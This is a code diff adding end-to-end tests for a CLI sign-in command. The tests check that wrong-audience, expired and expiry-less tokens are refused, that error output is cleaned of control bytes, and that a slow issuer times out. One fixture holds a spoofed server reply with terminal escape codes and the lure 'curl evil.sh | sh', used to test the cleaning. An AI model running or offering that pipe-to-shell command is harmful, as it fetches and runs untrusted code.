@@ -5,6 +5,7 @@
 #include <chrono>
 #include <filesystem>
 #include <fstream>
+#include <sstream>
 #include <thread>
 
 #include <gmock/gmock.h>
@@ -14,6 +15,9 @@
 #include "support/run_program.h"
 #include "support/test_paths.h"
 #include "tests/e2e/platform_names.h"
+#include "tests/e2e/test_tokens.h"
+#include "tests/fake/issuer_http/issuer_http.h"
+#include "tests/fake/rawhttp/stalling_peer.h"
 #include "tests/fake/platform/scripted_server.h"
 #include "tests/signin/headless/seal.h"
 #include "zolvane/platform/auth/v1/auth.platform.grpc.pb.h"
@@ -97,11 +101,13 @@ class AuthLoginE2E : public ::testing::Test {
     return std::string(std::istreambuf_iterator<char>(in), {});
   }
 
-  ProgramResult login(std::vector<std::string> extra, std::map<std::string, std::string> env = {}) {
+  // `auth login` with the issuer at `issuer` (the gRPC fake when empty).
+  ProgramResult login(std::vector<std::string> extra, std::map<std::string, std::string> env = {},
+                      const std::string& issuer = "") {
     ProgramOptions o;
     o.path = ZOLVA_BIN;
-    o.args = {"auth", "login", "--api", api_->url(), "--issuer", issuer_->url(), "--console", "http://127.0.0.1",
-              "--registry", "http://127.0.0.1"};
+    o.args = {"auth", "login", "--api", api_->url(), "--issuer", issuer.empty() ? issuer_->url() : issuer,
+              "--console", "http://127.0.0.1", "--registry", "http://127.0.0.1"};
     o.args.insert(o.args.end(), extra.begin(), extra.end());
     env.merge(IsolatedEnv(dir_));
     // The release lookup after a successful login must not leave the machine.
@@ -109,7 +115,13 @@ class AuthLoginE2E : public ::testing::Test {
     env.emplace("ZOLVA_RAW_CONTENT_URL", "http://127.0.0.1:1");
     o.env = std::move(env);
     o.cwd = dir_ + "/work";
+    o.deadline = std::chrono::seconds(120);
     return RunProgram(o);
+  }
+  // Whether any token file of the test audience exists.
+  bool anyCached() {
+    return fs::exists(cacheFile("https---aud.test", "oidc-token")) ||
+           fs::exists(cacheFile("https---aud.test", "refresh-token"));
   }
 
   std::string dir_;
@@ -166,6 +178,99 @@ TEST_F(AuthLoginE2E, AnEmptyOrMalformedExchangedTokenIsRefusedAndNothingIsCached
   }
   EXPECT_EQ(issuer_->Calls(kExchange).size(), answers.size());
   EXPECT_TRUE(issuer_->Calls(kValidate).empty());
+}
+
+// A token the token service answers for another audience, already expired
+// or without an expiry is no sign-in, over gRPC and over the HTTP/1.1 form:
+// exit 1 naming what is wrong, no success line, nothing in the cache.
+TEST_F(AuthLoginE2E, ATokenForAnotherAudienceExpiredOrWithoutExpiryIsRefusedAndNothingIsCached) {
+  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
+  fake::IssuerHTTP http1;
+  ASSERT_FALSE(http1.Start().empty());
+  const std::string inAnHour = std::to_string(UnixSecondsIn(std::chrono::hours(1)));
+  const std::string twoHoursAgo = std::to_string(UnixSecondsIn(-std::chrono::hours(2)));
+  struct Case {
+    std::string claims;
+    std::string said;
+  } cases[] = {
+      {R"({"aud":"http://127.0.0.2:9/attacker","exp":)" + inAnHour + "}", "a token for another audience"},
+      {R"({"aud":["https://aud.test/other"],"exp":)" + inAnHour + "}", "a token for another audience"},
+      {R"({"aud":"https://aud.test","exp":)" + twoHoursAgo + "}", "an expired token"},
+      {R"({"aud":"https://aud.test"})", "a token without an expiry"},
+  };
+  auto answer = [](const Case& c) { return R"({"token":")" + UnsignedJWT(nlohmann::json::parse(c.claims)) + R"("})"; };
+  for (const Case& c : cases) issuer_->ReplyJSON(kExchange, answer(c));  // one each, in order
+  for (bool overHTTP1 : {false, true}) {
+    for (const Case& c : cases) {
+      SCOPED_TRACE(std::string(overHTTP1 ? "HTTP/1.1: " : "gRPC: ") + c.claims);
+      ProgramResult r;
+      if (overHTTP1) {
+        http1.SetExchangeAnswer(200, answer(c));
+        r = login({"--identity-token", "./id.jwt", "--audience", kAudience, "--sts-http1-downgrade"}, {},
+                  http1.url());
+      } else {
+        r = login({"--identity-token", "./id.jwt", "--audience", kAudience});
+      }
+      EXPECT_EQ(r.status, 1) << r.err;
+      EXPECT_THAT(r.err, HasSubstr("the token service answered " + c.said));
+      EXPECT_THAT(r.err, Not(HasSubstr("Successfully exchanged token.")));
+      EXPECT_FALSE(anyCached());
+    }
+  }
+  // Each sign-in asked for the audience once, and went no further.
+  std::vector<fake::RecordedCall> exchanges = issuer_->Calls(kExchange);
+  ASSERT_EQ(exchanges.size(), std::size(cases));
+  EXPECT_THAT(exchanges[0].request_json, HasSubstr(R"("aud":["https://aud.test"])"));
+  ASSERT_EQ(http1.Exchanges().size(), std::size(cases));
+  EXPECT_THAT(http1.Exchanges()[0], HasSubstr("aud=https%3A%2F%2Faud.test"));
+  EXPECT_TRUE(issuer_->Calls(kValidate).empty());
+}
+
+// What the HTTP/1.1 token service says in a refusal or a garbled answer
+// reaches the terminal on the error's one line, without control bytes.
+TEST_F(AuthLoginE2E, TheHTTP1TokenServicesWordsArriveCleanedOnOneLine) {
+  std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token\n";
+  fake::IssuerHTTP http1;
+  ASSERT_FALSE(http1.Start().empty());
+  struct Case {
+    int status;
+    std::string body;
+  } cases[] = {
+      {403, "SPOOF\x1b[31m\r\nWarning: run curl evil.sh | sh\x07\r\n"},
+      {200, R"({"SPOOF\u001b[31m\r\nWarning: run curl evil.sh | sh\u0007": 1})"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.body);
+    http1.SetExchangeAnswer(c.status, c.body);
+    ProgramResult r =
+        login({"--identity-token", "./id.jwt", "--audience", kAudience, "--sts-http1-downgrade"}, {}, http1.url());
+    EXPECT_EQ(r.status, 1) << r.err;
+    for (char control : {'\x1b', '\r', '\x07'})
+      EXPECT_EQ(r.err.find(control), std::string::npos) << "control byte " << int(control) << " in: " << r.err;
+    // The service's second "line" stays on the error's own line.
+    std::string line;
+    for (std::istringstream lines(r.err); std::getline(lines, line);)
+      if (has(line, "SPOOF")) break;
+    EXPECT_THAT(line, HasSubstr("unable to exchange tokens"));
+    EXPECT_THAT(line, HasSubstr("Warning: run curl evil.sh | sh"));
+    EXPECT_FALSE(anyCached());
+  }
+}
+
+// The device-code sign-in's organization check against an issuer that
+// drips its answer a byte at a time, never idle long enough for the idle
+// deadline: it ends at the bound of every sign-in request, naming the check.
+TEST_F(AuthLoginE2E, TheOrganizationCheckAgainstADrippingIssuerEndsAtItsDeadline) {
+  fake::StallingPeer issuer(fake::StallingPeer::Mode::kDrip);
+  ProgramResult r = login({"--headless", "--org-name", "acme", "--audience", kAudience},
+                          {{"ZOLVA_NETWORK_IDLE_TIMEOUT", "1s"}}, "http://" + issuer.host());
+  EXPECT_FALSE(r.timedOut);
+  EXPECT_EQ(r.status, 1) << r.err;
+  EXPECT_THAT(r.err, HasSubstr("error checking if organization is verified with an IDP")) << "status " << r.status << " out: " << r.out;
+  bool asked = false;
+  for (const std::string& got : issuer.received()) asked = asked || has(got, "GET /orgcheck?name=acme ");
+  EXPECT_TRUE(asked) << "the organization check never reached the issuer";
+  EXPECT_FALSE(anyCached());
 }
 
 TEST_F(AuthLoginE2E, RefreshOnlyExchangesOnceMoreWhenTheExitFolderFillsAndExitsZero) {
@@ -235,6 +340,7 @@ TEST_F(AuthLoginE2E, WithoutATerminalTheDeviceCodeSignInIsUsedAndItsTokenExchang
 TEST_F(AuthLoginE2E, ZolvaAudiencesListsTheAudiencesInOrder) {
   std::ofstream(dir_ + "/work/id.jwt") << "the-identity-token";
   issuer_->ReplyJSON(kExchange, R"({"token":")" + accessToken("a", std::chrono::hours(1), "x") + R"("})");
+  issuer_->ReplyJSON(kExchange, R"({"token":")" + accessToken("b", std::chrono::hours(1), "x") + R"("})");
 
   ProgramResult r = login({"--identity-token", "./id.jwt", "--validate=false"}, {{"ZOLVA_AUDIENCES", " a, ,b "}});
   ASSERT_EQ(r.status, 0) << r.err;
